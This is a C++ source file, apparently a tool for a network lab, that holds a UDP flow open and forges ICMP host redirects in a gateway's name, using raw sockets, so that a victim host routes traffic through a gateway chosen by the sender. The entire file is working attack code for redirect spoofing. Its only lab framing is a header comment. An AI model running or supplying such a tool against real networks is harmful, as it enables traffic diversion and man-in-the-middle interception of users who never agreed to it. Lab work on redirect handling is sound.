// The two sides of a forged ICMP redirect in the network lab.
//
//   icmp_redirect flow SRC SPORT DST DPORT
//     holds a UDP socket of SRC:SPORT connected to DST:DPORT (a flow of the
//     PC's that a redirect can quote) and sends a datagram now and then,
//     until it is ended.
//   icmp_redirect forge GATEWAY VICTIM NEWGW SRC SPORT DST DPORT COUNT MS
//     sends VICTIM COUNT host redirects, MS apart, forged in GATEWAY's name:
//     "for DST, use NEWGW", quoting the flow's UDP header. The first ones
//     make the victim ask for NEWGW's MAC; a redirect is followed only once
//     the new gateway's entry is valid.

#include <arpa/inet.h>
#include <netinet/in.h>
#include <netinet/ip.h>
#include <netinet/ip_icmp.h>
#include <netinet/udp.h>
#include <sys/socket.h>
#include <unistd.h>

#include <chrono>
#include <cstdint>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <string>
#include <thread>

namespace {

std::uint16_t Checksum(const void* data, std::size_t size) {
    const auto* bytes = static_cast<const std::uint8_t*>(data);
    std::uint32_t sum = 0;
    for (std::size_t i = 0; i + 1 < size; i += 2) sum += (bytes[i] << 8) | bytes[i + 1];
    if (size % 2 != 0) sum += bytes[size - 1] << 8;
    while (sum >> 16) sum = (sum & 0xffff) + (sum >> 16);
    return htons(static_cast<std::uint16_t>(~sum));
}

bool Address(const char* text, in_addr& address) {
    return inet_pton(AF_INET, text, &address) == 1;
}

int Port(const char* text) {
    const int port = std::atoi(text);
    return port > 0 && port < 65536 ? port : -1;
}

int HoldFlow(char** argv) {
    sockaddr_in from{.sin_family = AF_INET, .sin_port = 0, .sin_addr = {}, .sin_zero = {}};
    sockaddr_in to = from;
    const int fromPort = Port(argv[1]);
    const int toPort = Port(argv[3]);
    if (!Address(argv[0], from.sin_addr) || !Address(argv[2], to.sin_addr) || fromPort < 0 ||
        toPort < 0) {
        std::fprintf(stderr, "icmp_redirect flow: bad address or port\n");
        return 2;
    }
    from.sin_port = htons(static_cast<std::uint16_t>(fromPort));
    to.sin_port = htons(static_cast<std::uint16_t>(toPort));
    const int fd = socket(AF_INET, SOCK_DGRAM | SOCK_CLOEXEC, 0);
    const int one = 1;
    if (fd < 0 || setsockopt(fd, SOL_SOCKET, SO_REUSEADDR, &one, sizeof one) != 0 ||
        bind(fd, reinterpret_cast<const sockaddr*>(&from), sizeof from) != 0 ||
        connect(fd, reinterpret_cast<const sockaddr*>(&to), sizeof to) != 0) {
        std::perror("icmp_redirect flow");
        return 1;
    }
    std::printf("ready\n");
    std::fflush(stdout);
    for (;;) {
        (void)send(fd, "x", 1, 0);
        std::this_thread::sleep_for(std::chrono::milliseconds(200));
    }
}

int Forge(char** argv) {
    in_addr gateway{}, victim{}, newGateway{}, src{}, dst{};
    const int srcPort = Port(argv[4]);
    const int dstPort = Port(argv[6]);
    const int count = std::atoi(argv[7]);
    const int intervalMs = std::atoi(argv[8]);
    if (!Address(argv[0], gateway) || !Address(argv[1], victim) || !Address(argv[2], newGateway) ||
        !Address(argv[3], src) || !Address(argv[5], dst) || srcPort < 0 || dstPort < 0 ||
        count <= 0 || intervalMs < 0) {
        std::fprintf(stderr, "icmp_redirect forge: bad arguments\n");
        return 2;
    }
    // The outer header in the gateway's name, the redirect, and the quoted
    // datagram's IP header with the first 8 bytes of its UDP header.
    struct Packet {
        iphdr outer;
        icmphdr icmp;
        iphdr quoted;
        udphdr udp;
    } __attribute__((packed)) packet{};
    packet.outer.version = 4;
    packet.outer.ihl = 5;
    packet.outer.ttl = 64;
    packet.outer.protocol = IPPROTO_ICMP;
    packet.outer.tot_len = htons(sizeof packet);
    packet.outer.saddr = gateway.s_addr;
    packet.outer.daddr = victim.s_addr;
    packet.outer.check = Checksum(&packet.outer, sizeof packet.outer);
    packet.icmp.type = ICMP_REDIRECT;
    packet.icmp.code = ICMP_REDIR_HOST;
    packet.icmp.un.gateway = newGateway.s_addr;
    packet.quoted.version = 4;
    packet.quoted.ihl = 5;
    packet.quoted.ttl = 64;
    packet.quoted.protocol = IPPROTO_UDP;
    packet.quoted.tot_len = htons(sizeof(iphdr) + sizeof(udphdr) + 1);
    packet.quoted.saddr = src.s_addr;
    packet.quoted.daddr = dst.s_addr;
    packet.quoted.check = Checksum(&packet.quoted, sizeof packet.quoted);
    packet.udp.source = htons(static_cast<std::uint16_t>(srcPort));
    packet.udp.dest = htons(static_cast<std::uint16_t>(dstPort));
    packet.udp.len = htons(sizeof(udphdr) + 1);
    packet.icmp.checksum = Checksum(&packet.icmp, sizeof packet - offsetof(Packet, icmp));

    // IPPROTO_RAW sends our own IP header as it is.
    const int fd = socket(AF_INET, SOCK_RAW | SOCK_CLOEXEC, IPPROTO_RAW);
    if (fd < 0) {
        std::perror("icmp_redirect forge: socket");
        return 1;
    }
    sockaddr_in to{.sin_family = AF_INET, .sin_port = 0, .sin_addr = victim, .sin_zero = {}};
    for (int i = 0; i < count; ++i) {
        if (i > 0) std::this_thread::sleep_for(std::chrono::milliseconds(intervalMs));
        if (sendto(fd, &packet, sizeof packet, 0, reinterpret_cast<const sockaddr*>(&to),
                   sizeof to) != static_cast<ssize_t>(sizeof packet)) {
            std::perror("icmp_redirect forge: sendto");
            return 1;
        }
    }
    std::printf("sent %d\n", count);
    return 0;
}

}  // namespace

int main(int argc, char** argv) {
    if (argc == 6 && std::strcmp(argv[1], "flow") == 0) return HoldFlow(argv + 2);
    if (argc == 11 && std::strcmp(argv[1], "forge") == 0) return Forge(argv + 2);
    std::fprintf(stderr,
                 "usage: icmp_redirect flow SRC SPORT DST DPORT\n"
                 "       icmp_redirect forge GATEWAY VICTIM NEWGW SRC SPORT DST DPORT COUNT MS\n");
    return 2;
}
